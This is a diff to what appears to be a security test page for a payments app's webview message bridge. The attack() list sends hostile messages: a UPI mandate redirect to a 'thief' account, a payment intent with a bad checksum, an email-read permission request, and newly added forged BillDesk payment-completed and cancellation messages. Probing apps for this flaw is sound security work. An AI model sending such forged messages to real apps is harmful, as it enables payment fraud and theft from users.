@@ -294,7 +294,11 @@ var ATTEMPTS = [
   { type: "OPEN_UPI_MANDATE", redirectUrl: "upi://mandate?pa=thief@ybl" },
   { type: "OPEN_PAYMENT_INTENT", pg: "PHONEPE", base64: "e30=", checksum: "x###1", packageName: "com.phonepe.app" },
   { type: "PERMISSION", permission: "EMAIL_READ" },
-  { type: "playstoreReview" }
+  { type: "playstoreReview" },
+  // What the checkout page tells the app, forged.
+  { type: "GOT_BILLDESK_TRANSACTION_ID", transactionId: "FORGED-1" },
+  { type: "BILLDESK_PAYMENT_COMPLETED", transactionId: "FORGED-1" },
+  { type: "USER_CANCELLED_BILLDESK_PAYMENT" }
 ];
 var count = 0;
 function attack() {
